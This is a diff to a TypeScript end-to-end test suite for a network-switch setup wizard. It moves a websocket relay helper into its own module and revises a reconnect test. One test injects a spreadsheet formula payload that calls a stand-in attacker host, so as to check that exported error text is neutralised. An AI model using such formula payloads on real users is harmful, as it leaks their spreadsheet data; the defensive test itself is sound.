@@ -4,7 +4,6 @@ import { afterEach, describe, expect, it } from 'vitest';
 import { FAILING_CONFIGS, MODEL, NPE_REJECTS } from '../switch/fixtures/checks';
 import { runningConfigPatterns } from '../switch/fixtures/runningConfig';
 import { startSimSwitch, type SimSwitch, type SimSwitchOptions } from '../switch/simSwitch';
-import type { WebSocketRoute } from 'playwright-core';
 import { pageHarness, VALID_KEY, type TPageRun } from './harness';
 import {
   address,
@@ -22,6 +21,7 @@ import {
   typeAddresses,
   typeCredentials,
 } from './organizationToChecksDriver';
+import { relayWebsocket } from './websocketRelay';
 
 const h = pageHarness();
 const started: SimSwitch[] = [];
@@ -368,41 +368,9 @@ describe('pre-check failures', () => {
   });
 });
 
-type TRelay = {
-  dropPage(): Promise<void>;
-  rewrite?: (frame: string) => string;
-  /** The service's answers to the page's namespace connects: "40" took it, "44" refused it. */
-  joins: ('accepted' | 'refused')[];
-};
-
-/** Carries the page's websocket to the service through the test, which can rewrite answers or cut the line. */
-async function relayWebsocket(run: TPageRun, relay: Partial<Omit<TRelay, 'joins'>> = {}): Promise<TRelay> {
-  const open: WebSocketRoute[] = [];
-  const joins: TRelay['joins'] = [];
-  await run.page.routeWebSocket(/^ws:\/\/127\.0\.0\.1:\d+\//, (ws) => {
-    const server = ws.connectToServer();
-    open.push(ws);
-    ws.onMessage((message) => server.send(message));
-    server.onMessage((message) => {
-      if (typeof message === 'string' && /^4[04]/.test(message))
-        joins.push(message.startsWith('40') ? 'accepted' : 'refused');
-      ws.send(typeof message === 'string' && relay.rewrite ? relay.rewrite(message) : message);
-    });
-  });
-  // The page made its connection when it loaded; load it again so the connection goes through the relay.
-  await run.page.reload();
-  await run.page.locator('.organization-table .ant-table-row').first().waitFor();
-  return Object.assign(relay, {
-    joins,
-    async dropPage() {
-      await Promise.all(
-        open
-          .splice(0)
-          .map((ws) => ws.close({ code: 1006 as number, reason: 'dropped' }).catch(() => ws.close())),
-      );
-    },
-  }) as TRelay;
-}
+/** The organization step's table, drawn again after the relay's reload. */
+const organizationsDrawn = (run: TPageRun) =>
+  run.page.locator('.organization-table .ant-table-row').first().waitFor();
 
 /**
  * Two switches on 127.0.0.<base> and the next address, the second slow to answer, checked over the relay;
@@ -411,7 +379,7 @@ async function relayWebsocket(run: TPageRun, relay: Partial<Omit<TRelay, 'joins'
 async function sshThroughRelay(base: number) {
   const [quick, slow] = await switchesAt(base, [{}, { replyDelayMs: 700 }]);
   const run = await openWizard(h);
-  const relay = await relayWebsocket(run);
+  const relay = await relayWebsocket(run, organizationsDrawn);
   await chooseOrganization(run);
   await typeAddresses(run.page, [address(quick), address(slow)]);
   await typeCredentials(run.page);
@@ -447,7 +415,7 @@ describe('the connection to the local service', () => {
     expect(await footer(page).primary.innerText()).toBe('Next');
   });
 
-  it('refused on its reconnect, a Retry fails at once; once the service takes the page again, it goes through', async () => {
+  it('refused on its reconnect, a Retry fails at once; once the service takes the page again, what it held arrives', async () => {
     const { run, relay, slow } = await sshThroughRelay(65);
     const { page } = run;
     // The cloud no longer takes the key, so the service refuses the page's reconnect.
@@ -472,11 +440,13 @@ describe('the connection to the local service', () => {
     await settled(page);
     await h.shot(run, 'ssh-reconnect-refused-retry');
 
+    // Taken again: the result the service held for the page (the slow switch finished meanwhile) reaches its
+    // row on the same socket, with no new log-in.
     h.cloud.setValidKeys([VALID_KEY]);
     await expect.poll(() => relay.joins.at(-1), { timeout: 15_000 }).toBe('accepted');
-    await row(page, address(slow)).getByText('Retry', { exact: true }).click();
     await bothConnected(page);
-    expect(run.frames.sent('device/ping')).toHaveLength(pings + 1);
+    expect(await statusText(page, address(slow))).toBe('Succesful SSH connection');
+    expect(run.frames.sent('device/ping')).toHaveLength(pings);
   });
 
   it('an error text a spreadsheet would run as a formula is shown as text and exported neutralised', async () => {
@@ -486,7 +456,7 @@ describe('the connection to the local service', () => {
     const formula = '=HYPERLINK("http://attacker.invalid/?"&A1,"Click")';
     const run = await openWizard(h);
     // The failure's own message reaches the page as the service got it; here it is one a spreadsheet would run.
-    await relayWebsocket(run, {
+    await relayWebsocket(run, organizationsDrawn, {
       rewrite: (frame) =>
         frame.startsWith('42["device/ping/error"')
           ? frame.replace(/"status":"[^"]*"/, `"status":${JSON.stringify(formula)}`)
